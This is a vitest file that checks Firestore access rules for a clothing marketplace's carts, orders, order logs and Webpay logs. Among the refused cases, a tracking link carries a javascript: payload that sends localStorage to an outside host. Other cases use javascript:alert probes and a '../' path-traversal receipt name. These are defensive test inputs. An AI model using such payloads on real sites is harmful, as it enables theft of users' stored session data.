import { describe, expect, it } from 'vitest';
import type { WriteData } from '../../src/platform/firestore/field_value';
import { Timestamp } from '../../src/platform/firestore/timestamp';
import type { DocumentData } from '../../src/platform/firestore/values';
import type { Caller } from '../sessions';
import { isNewOrder } from './orders';
import { anonymous, member, ruleHarnessPerTest } from './rule_harness';

const h = ruleHarnessPerTest();
const buyer = member('b1');
const seller = member('s1');
const other = member('x1');
const anon = anonymous('a1');
const now = Timestamp.fromMillis(1_760_000_000_000);

const listings = {
  'products/p1/copies/c1': { id: 'c1', userId: 'x1' },
  'products/p1': { id: 'p1', userId: 's1', name: 'Polera', price: 5000 },
  'products/p2': { id: 'p2', userId: 's1', name: 'Falda', price: 3000 },
  'products/p9': { id: 'p9', userId: 'x1', name: 'Chaqueta', price: 9000 },
};

const line = (extra: DocumentData = {}): DocumentData => ({
  userId: 'b1',
  createdAt: now,
  productId: 'p1',
  productName: 'Polera',
  cathegory: 'Poleras',
  color: 'rojo',
  ownerId: 's1',
  ownerName: 'Sara',
  price: 5000,
  ownerPrice: 4000,
  section: 'Mujer',
  size: 'M',
  status: 'pending',
  quantity: 2,
  imageUrl: '',
  heigth: 1,
  long: 1,
  width: 1,
  weight: 1,
  ...extra,
});

/** Two units at 5000 and one at 3000, a 2990 quote, paid from the balance and by card. */
const order = (extra: WriteData = {}): WriteData => ({
  createdAt: now,
  id: 'o1',
  status: 'pending',
  items: [line(), line({ productId: 'p2', price: 3000, ownerPrice: 2400, quantity: 1 })],
  storeId: null,
  comments: '',
  amount: 13000,
  ownerAmount: 10400,
  deliverAmount: 0,
  totalAmount: 15990,
  trackCode: '5371924',
  deliverStatus: null,
  deliverType: 'deliver',
  buyerId: 'b1',
  sellerId: 's1',
  cualified: false,
  paymentMethod: 'balance-webpay',
  buyerSeen: false,
  sellerSeen: false,
  coupon: 0,
  cancellationCause: null,
  cancellationDate: null,
  voucherUrl: null,
  isGift: false,
  budgetInfo: { carrier: 'BLUEXPRESS', carrier_code: 'BX', type: 'normal', days: 2, price: 2990 },
  shipmentInfo: null,
  address: { street: 'Av. Siempre Viva', number: '742' },
  methodAmount: 10990,
  balanceAmount: 5000,
  ...extra,
});

describe('products_cart', () => {
  it('lets a member add a line of someone else’s listing, change its units and remove it', () => {
    h.seed(listings);
    expect(h.set('products_cart/c1', line(), buyer)).toBe('ok');
    expect(h.query('products_cart', { userId: 'b1', status: 'pending' }, buyer)).toBe('ok');
    expect(h.query('products_cart', { ownerId: 's1', status: 'pending', userId: 'b1' }, buyer)).toBe('ok');
    expect(h.update('products_cart/c1', { quantity: 3 }, buyer)).toBe('ok');
    expect(h.remove('products_cart/c1', buyer)).toBe('ok');
  });

  it.each<[string, WriteData, typeof buyer]>([
    ['a line for another buyer', line({ userId: 'x1' }), buyer],
    ['a line of one’s own listing', line({ userId: 's1' }), seller],
    ['a line naming someone other than the listing’s seller', line({ ownerId: 'x1' }), buyer],
    ['a line of a listing that does not exist', line({ productId: 'p404' }), buyer],
    ['a line naming its listing by a nested path', line({ productId: 'p1/copies/c1', ownerId: 'x1' }), buyer],
    ['a line that is already bought', line({ status: 'completed' }), buyer],
    ['a line without units', line({ quantity: 0 }), buyer],
    ['a line of an anonymous session', line({ userId: 'a1' }), anon],
  ])('refuses %s', (_case, data, caller) => {
    h.seed(listings);
    expect(h.set('products_cart/c1', data, caller)).toBe('permission-denied');
  });

  it.each<[string, WriteData, typeof buyer]>([
    ['another member changes the units', { quantity: 3 }, other],
    ['the buyer lowers the price', { price: 1 }, buyer],
    ['the buyer marks it bought', { status: 'completed' }, buyer],
    ['the buyer hands it to someone else', { userId: 'x1' }, buyer],
    ['the buyer sets a negative quantity', { quantity: -1 }, buyer],
  ])('refuses an update where %s', (_case, data, caller) => {
    h.seed({ ...listings, 'products_cart/c1': line() });
    expect(h.update('products_cart/c1', data, caller)).toBe('permission-denied');
  });

  it('keeps lines private to their buyer', () => {
    h.seed({ 'products_cart/c1': line() });
    expect(h.read('products_cart/c1', seller)).toBe('permission-denied');
    expect(h.query('products_cart', { status: 'pending' }, other)).toBe('permission-denied');
    expect(h.remove('products_cart/c1', other)).toBe('permission-denied');
  });
});

/** Whether the backend's checkout takes this as a new order of the caller (the client never stores one). */
const checkoutTakes = (data: WriteData, caller: Caller): boolean =>
  isNewOrder({
    caller,
    op: 'create',
    path: 'purchases/o1',
    id: 'o1',
    collectionPath: 'purchases',
    collectionId: 'purchases',
    parentPath: '',
    before: null,
    after: data as DocumentData,
    get: (path) => h.store.get(path).data,
    ownDocs: () => [],
    anotherHas: () => false,
  });

describe('purchases: new orders', () => {
  it.each<[string, WriteData]>([
    ['a delivered order split between balance and card', order()],
    ['an order paid from the balance', order({ paymentMethod: 'balance', balanceAmount: 15990, methodAmount: 0 })],
    ['an order paid by card', order({ paymentMethod: 'etpay', balanceAmount: 0, methodAmount: 15990 })],
    [
      'a pickup order without a quote or address',
      order({ deliverType: 'pickup', budgetInfo: null, address: null, totalAmount: 13000, paymentMethod: 'webpay', balanceAmount: 0, methodAmount: 13000 }),
    ],
    ['a line without a net amount', order({ items: [line({ ownerPrice: null, quantity: 1 })], amount: 5000, ownerAmount: 0, totalAmount: 7990, methodAmount: 2990 })],
  ])('takes %s at checkout, stored by the backend only and shown to both parties only', (_case, data) => {
    h.seed(listings);
    expect(checkoutTakes(data, buyer)).toBe(true);
    expect(h.set('purchases/o1', data, buyer)).toBe('permission-denied');
    h.seed({ 'purchases/o1': data });
    expect(h.query('purchases', { sellerId: 's1', status: 'pending' }, seller)).toBe('ok');
    expect(h.query('purchases', { buyerId: 'b1', status: 'pending' }, buyer)).toBe('ok');
    expect(h.read('purchases/o1', other)).toBe('permission-denied');
    expect(h.query('purchases', { status: 'pending' }, other)).toBe('permission-denied');
  });

  it.each<[string, WriteData, typeof buyer]>([
    ['an order in someone else’s name', order({ buyerId: 'x1' }), buyer],
    ['an order from an anonymous session', order({ buyerId: 'a1' }), anon],
    ['an order of one’s own listings', order({ buyerId: 's1' }), seller],
    ['an order that is already on its way', order({ status: 'ontheway' }), buyer],
    ['an order already reviewed', order({ cualified: true }), buyer],
    ['an order with shipment data', order({ shipmentInfo: { trackingCode: 'T1' } }), buyer],
    ['an order already cancelled', order({ cancellationCause: 'Sin stock' }), buyer],
    ['a gift', order({ isGift: true }), buyer],
    ['an order without lines', order({ items: [] }), buyer],
    ['an order whose seller does not own a listing in it', order({ items: [line(), line({ productId: 'p9' })] }), buyer],
    ['an order naming a seller other than its lines’', order({ sellerId: 'x1' }), buyer],
    ['an order id other than the document', order({ id: 'o2' }), buyer],
    ['goods priced below their lines', order({ amount: 100 }), buyer],
    ['a net amount above the lines’', order({ ownerAmount: 13000 }), buyer],
    ['a total that leaves out the shipping', order({ totalAmount: 13000, methodAmount: 8000 }), buyer],
    ['a coupon', order({ coupon: 5000 }), buyer],
    ['parts that do not pay the total', order({ methodAmount: 1 }), buyer],
    ['a balance part on a card-only order', order({ paymentMethod: 'webpay' }), buyer],
    ['a card part on a balance-only order', order({ paymentMethod: 'balance' }), buyer],
    ['no payment method', order({ paymentMethod: '' }), buyer],
    ['a negative balance part', order({ balanceAmount: -1000, methodAmount: 16990 }), buyer],
    ['a line of a fraction of a unit', order({ items: [line({ quantity: 0.5 })], amount: 2500, ownerAmount: 2000, totalAmount: 5490, methodAmount: 490 }), buyer],
  ])('refuses %s', (_case, data, caller) => {
    h.seed(listings);
    expect(checkoutTakes(data, caller)).toBe(false);
    expect(h.set('purchases/o1', data, caller)).toBe('permission-denied');
    expect(h.store.get('purchases/o1').exists).toBe(false);
  });

  it('refuses storing an order again over the stored one', () => {
    h.seed({ ...listings, 'purchases/o1': order({ status: 'completed' }) });
    expect(h.set('purchases/o1', order(), buyer)).toBe('permission-denied');
    expect(h.remove('purchases/o1', buyer)).toBe('permission-denied');
  });
});

describe('purchases: after-sale writes', () => {
  const pickup = order({ deliverType: 'pickup', budgetInfo: null, totalAmount: 13000, methodAmount: 8000 });

  it.each<[string, WriteData, WriteData, typeof buyer]>([
    ['the seller cancels with a reason', order(), { status: 'cancelled', cancellationCause: 'Sin stock', cancellationDate: now }, seller],
    ['the seller cancels an order on its way', order({ status: 'ontheway' }), { status: 'cancelled', cancellationCause: 'Sin stock', cancellationDate: now }, seller],
    ['the seller uploads a receipt', order({ status: 'completed' }), { voucherUrl: 'voucher_0c1d.pdf' }, seller],
    ['the seller replaces the receipt', order({ voucherUrl: 'voucher_0c1d.pdf' }), { voucherUrl: 'voucher_9f9f.jpg' }, seller],
    ['the buyer marks the order reviewed', order({ status: 'completed' }), { cualified: true }, buyer],
  ])('allows: %s', (_case, stored, change, caller) => {
    h.seed({ 'purchases/o1': stored });
    expect(h.update('purchases/o1', change, caller)).toBe('ok');
  });

  it.each<[string, WriteData, WriteData, typeof buyer]>([
    ['the buyer cancels', order(), { status: 'cancelled', cancellationCause: 'Sin stock', cancellationDate: now }, buyer],
    ['the seller cancels without a reason', order(), { status: 'cancelled', cancellationDate: now }, seller],
    ['the seller cancels a completed order', order({ status: 'completed' }), { status: 'cancelled', cancellationCause: 'Sin stock', cancellationDate: now }, seller],
    ['the seller completes a delivered order', order(), { status: 'completed' }, seller],
    ['the seller moves the order on its way', order(), { status: 'ontheway' }, seller],
    ['the seller completes a pickup directly (the pickup function checks the buyer’s RUT)', pickup, { status: 'completed' }, seller],
    ['the seller revives a cancelled pickup', { ...pickup, status: 'cancelled' }, { status: 'completed' }, seller],
    ['the buyer marks an order not completed yet reviewed', order(), { cualified: true }, buyer],
    ['the seller confirms a pickup and raises the net amount', pickup, { status: 'completed', ownerAmount: 99999 }, seller],
    ['the seller records a shipment (the courier function does)', order(), { shipmentInfo: { deliveryID: 7, trackingCode: 'T1' }, labelLink: '' }, seller],
    [
      'the seller records a shipment whose tracking page is a script',
      order(),
      { shipmentInfo: { trackingCode: 'T1', link_tracking_web: 'javascript:fetch("https://x.test/?s="+encodeURIComponent(JSON.stringify(localStorage)))' }, labelLink: '' },
      seller,
    ],
    ['the seller sets only the tracking page of a shipment', order(), { 'shipmentInfo.link_tracking_web': 'javascript:alert(1)' }, seller],
    ['the seller replaces stored shipment data', order({ shipmentInfo: { trackingCode: 'T1' } }), { shipmentInfo: { trackingCode: 'T2' }, labelLink: '' }, seller],
    ['the seller changes the tracking page of the stored shipment', order({ shipmentInfo: { trackingCode: 'T1', link_tracking_web: 'https://t.test/T1' } }), { 'shipmentInfo.link_tracking_web': 'javascript:alert(1)' }, seller],
    ['the seller records a shipment for a pickup', pickup, { shipmentInfo: { trackingCode: 'T1' }, labelLink: '' }, seller],
    ['the buyer records a shipment', order(), { shipmentInfo: { trackingCode: 'T1', link_tracking_web: 'javascript:alert(1)' }, labelLink: '' }, buyer],
    ['the seller points the label elsewhere', order(), { labelLink: 'javascript:alert(1)' }, seller],
    ['the seller names a receipt in another folder', order(), { voucherUrl: '../avatar/userProfile_1.jpg' }, seller],
    ['the seller marks the order reviewed', order({ status: 'completed' }), { cualified: true }, seller],
    ['the buyer uploads a receipt', order(), { voucherUrl: 'voucher_1.pdf' }, buyer],
    ['the buyer marks the order reviewed and lowers its total', order({ status: 'completed' }), { cualified: true, totalAmount: 1 }, buyer],
    ['the buyer changes the payment split', order(), { balanceAmount: 0, methodAmount: 15990 }, buyer],
    ['someone else marks it reviewed', order({ status: 'completed' }), { cualified: true }, other],
  ])('refuses: %s', (_case, stored, change, caller) => {
    h.seed({ 'purchases/o1': stored });
    expect(h.update('purchases/o1', change, caller)).toBe('permission-denied');
    expect(h.store.get('purchases/o1').data).toEqual(stored);
  });
});

describe('purchase_status_logs and cancellation_log', () => {
  const statusLog = (status: string, extra: WriteData = {}): WriteData => ({ purchaseId: 'o1', createdAt: now, status, ...extra });
  const cancellation = (extra: WriteData = {}): WriteData => ({ createdAt: now, cause: 'Sin stock', purchaseId: 'o1', ...extra });

  it('lets the seller log a cancellation around the order’s own change, and both parties read the history', () => {
    h.seed({ 'purchases/o1': order() });
    expect(h.set('purchase_status_logs/l1', statusLog('cancelled'), seller)).toBe('ok');
    expect(h.set('cancellation_log/k1', cancellation(), seller)).toBe('permission-denied');
    expect(h.update('purchases/o1', { status: 'cancelled', cancellationCause: 'Sin stock', cancellationDate: now }, seller)).toBe('ok');
    expect(h.set('cancellation_log/k1', cancellation(), seller)).toBe('ok');
    expect(h.query('purchase_status_logs', { purchaseId: 'o1' }, buyer)).toBe('ok');
    expect(h.query('purchase_status_logs', { purchaseId: 'o1' }, other)).toBe('permission-denied');
    expect(h.read('cancellation_log/k1', seller)).toBe('permission-denied');
  });

  it.each<[string, string, WriteData, WriteData, typeof buyer]>([
    ['the buyer logs a status', 'purchase_status_logs/l1', order(), statusLog('completed'), buyer],
    ['the seller logs a completion', 'purchase_status_logs/l1', order({ deliverType: 'pickup' }), statusLog('completed'), seller],
    ['the seller logs "ontheway"', 'purchase_status_logs/l1', order(), statusLog('ontheway'), seller],
    ['the seller logs a closed order', 'purchase_status_logs/l1', order({ status: 'completed' }), statusLog('cancelled'), seller],
    ['a log of an order that does not exist', 'purchase_status_logs/l1', order(), statusLog('completed', { purchaseId: 'o9' }), seller],
    ['a log with extra fields', 'purchase_status_logs/l1', order(), statusLog('completed', { amount: 1 }), seller],
    ['the buyer logs a cancellation', 'cancellation_log/k1', order({ status: 'cancelled' }), cancellation(), buyer],
    ['a cancellation without a cause', 'cancellation_log/k1', order({ status: 'cancelled' }), cancellation({ cause: '' }), seller],
  ])('refuses: %s', (_case, path, stored, data, caller) => {
    h.seed({ 'purchases/o1': stored });
    expect(h.set(path, data, caller)).toBe('permission-denied');
    expect(h.store.get(path).exists).toBe(false);
  });

  it('never lets a log be changed or removed', () => {
    h.seed({ 'purchases/o1': order(), 'purchase_status_logs/l1': statusLog('completed'), 'cancellation_log/k1': cancellation() });
    expect(h.update('purchase_status_logs/l1', { status: 'cancelled' }, seller)).toBe('permission-denied');
    expect(h.remove('purchase_status_logs/l1', seller)).toBe('permission-denied');
    expect(h.update('cancellation_log/k1', { cause: 'otra' }, seller)).toBe('permission-denied');
  });
});

describe('webpay_logs', () => {
  const log = (extra: WriteData = {}): WriteData => ({
    buy_order: '5371924',
    session_id: '5371924',
    amount: 10990,
    return_url: 'https://functions.local/webpay/response',
    token: '01ab',
    ...extra,
  });

  it('lets only the buyer read a log, by a query for their own uid, while only the backend logs a transaction', () => {
    expect(h.set('webpay_logs/w1', log({ userId: 'b1' }), buyer)).toBe('permission-denied');
    h.seed({ 'webpay_logs/w1': log({ userId: 'b1' }) });
    expect(h.query('webpay_logs', { userId: 'b1', session_id: '5371924' }, buyer)).toBe('ok');
    expect(h.read('webpay_logs/w1', buyer)).toBe('ok');
    expect(h.update('webpay_logs/w1', { amount: 1 }, buyer)).toBe('permission-denied');
    expect(h.remove('webpay_logs/w1', buyer)).toBe('permission-denied');
  });

  it.each<[string, WriteData, typeof buyer | null, Record<string, string>]>([
    ['another member looking the code up', log({ userId: 'b1' }), other, { session_id: '5371924' }],
    ['another member reading it by its id', log({ userId: 'b1' }), other, {}],
    ['another member naming the buyer in the query', log({ userId: 'b1' }), other, { userId: 'b1' }],
    ['the buyer reading a log stored without a buyer', log(), buyer, { session_id: '5371924' }],
    ['an anonymous session, even one named on the log', log({ userId: 'a1' }), anon, { session_id: '5371924' }],
  ])('keeps the token from %s', (_case, stored, caller, where) => {
    h.seed({ 'webpay_logs/w1': stored });
    const outcome = Object.keys(where).length === 0 ? h.read('webpay_logs/w1', caller) : h.query('webpay_logs', where, caller);
    expect(outcome).toBe('permission-denied');
  });

  it('refuses anonymous reads', () => {
    h.seed({ 'webpay_logs/w1': log() });
    expect(h.query('webpay_logs', { session_id: '5371924' }, anon)).toBe('permission-denied');
  });

  it.each<[string, WriteData, typeof buyer | null]>([
    ['an anonymous session', log(), anon],
    ['nobody signed in', log(), null],
    ['a session id other than the order code', log({ session_id: '1' }), buyer],
    ['a negative amount', log({ amount: -5 }), buyer],
    ['a log without its token', log({ token: null }), buyer],
    ['a log with fields of its own', log({ userId: 'b1' }), buyer],
  ])('refuses logging for %s', (_case, data, caller) => {
    expect(h.set('webpay_logs/w1', data, caller)).toBe('permission-denied');
  });

});
